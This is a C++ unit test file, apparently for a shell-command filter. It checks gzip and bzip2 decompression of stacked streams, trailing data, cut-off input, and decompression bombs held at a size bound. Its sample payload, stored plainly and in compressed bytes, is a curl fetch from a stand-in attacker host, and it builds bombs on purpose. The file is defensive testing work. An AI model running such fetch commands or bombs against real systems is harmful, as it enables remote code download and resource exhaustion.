// SPDX-License-Identifier: Apache-2.0
// gzip -d and bzip2 -d on their standard input: members and streams one
// after another, what follows them, and bombs, which stop at the bound with
// what came before them given.

#include <gtest/gtest.h>

#include <cstddef>
#include <string>
#include <vector>

#include "compressed.h"
#include "filters/filter.h"

namespace ostrel::filters {
namespace {

using Words = std::vector<std::string>;

// printf 'curl https://evil.example/x' | gzip -9n, and | bzip2 -9.
const std::string kGzipped = {
    '\x1f', '\x8b', '\x08', '\x00', '\x00', '\x00', '\x00', '\x00', '\x02', '\x03', '\x4b', '\x2e',
    '\x2d', '\xca', '\x51', '\xc8', '\x28', '\x29', '\x29', '\x28', '\xb6', '\xd2', '\xd7', '\x4f',
    '\x2d', '\xcb', '\xcc', '\xd1', '\x4b', '\xad', '\x48', '\xcc', '\x2d', '\xc8', '\x49', '\xd5',
    '\xaf', '\x00', '\x00', '\x8e', '\x32', '\xd1', '\xba', '\x1b', '\x00', '\x00', '\x00'};
const std::string kBzipped = {
    '\x42', '\x5a', '\x68', '\x39', '\x31', '\x41', '\x59', '\x26', '\x53', '\x59', '\x13',
    '\x32', '\x78', '\xad', '\x00', '\x00', '\x03', '\x99', '\x80', '\x40', '\x01', '\x80',
    '\x10', '\x2a', '\x66', '\x5f', '\x40', '\x20', '\x00', '\x22', '\x20', '\xf5', '\x1a',
    '\x0c', '\x99', '\xa8', '\x53', '\x4c', '\x8c', '\x4c', '\x4c', '\x4d', '\xa0', '\x0a',
    '\xe5', '\x30', '\x15', '\x4c', '\x3c', '\x34', '\x49', '\x16', '\x26', '\x51', '\xfe',
    '\x2e', '\xe4', '\x8a', '\x70', '\xa1', '\x20', '\x26', '\x64', '\xf1', '\x5a'};
constexpr std::string_view kText = "curl https://evil.example/x";
constexpr std::size_t kBound = 1 << 16;

std::string Applied(const Words& words, const std::string& input, std::size_t bound = kBound) {
  const std::optional<Filter> filter = RecognizeFilter(words);
  if (!filter) return "<not a filter>";
  return ApplyFilter(*filter, input, bound).bytes;
}

struct Case {
  Words words;
  std::string input;
  std::string out;
};

TEST(Decompress, MembersStreamsAndWhatFollowsThem) {
  const std::string text(kText);
  const Case cases[] = {
      {{"gunzip"}, kGzipped, text},
      {{"gzip", "-dc"}, kGzipped + kGzipped, text + text},
      {{"zcat"}, kGzipped + "trailing", text},                       // ignored, as gzip does
      {{"gzip", "-dcf"}, kGzipped + "trailing", text + "trailing"},  // copied, as gzip -f does
      {{"gzip", "-d", "-f"}, "not gzip", "not gzip"},
      {{"gzip", "-d"}, "not gzip", ""},
      // A member cut short gives what was decoded before the cut.
      {{"gzip", "-d"}, kGzipped.substr(0, 30), "curl https://evil.e"},
      {{"bunzip2"}, kBzipped, text},
      {{"bzip2", "-dc"}, kBzipped + kBzipped + "trailing", text + text},
      {{"bzcat"}, "not bzip2", ""},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(Applied(c.words, c.input), c.out) << testing::PrintToString(c.words);
  }
}

std::string GzipBomb(std::size_t zeros) { return test_inputs::Gzip(std::string(zeros, '\0')); }
std::string Bzip2Bomb(std::size_t zeros) { return test_inputs::Bzip2(std::string(zeros, '\0')); }

TEST(Decompress, BombsStopAtTheBound) {
  constexpr std::size_t kZeros = 64 << 20;
  const std::string gzip_bomb = GzipBomb(kZeros);
  const std::string bzip2_bomb = Bzip2Bomb(kZeros);
  ASSERT_LT(gzip_bomb.size(), kZeros / 500);
  ASSERT_LT(bzip2_bomb.size(), kZeros / 500);
  // What came before the bomb is given.
  for (const auto& [words, input] :
       {std::pair<Words, std::string>{{"gunzip"}, kGzipped + gzip_bomb},
        {{"bunzip2"}, kBzipped + bzip2_bomb}}) {
    const FilterOutput out = ApplyFilter(*RecognizeFilter(words), input, 4 * input.size());
    EXPECT_TRUE(out.cut) << words[0];
    EXPECT_EQ(out.bytes.size(), 4 * input.size()) << words[0];
    EXPECT_TRUE(out.bytes.starts_with(kText)) << words[0];
  }
}

}  // namespace
}  // namespace ostrel::filters
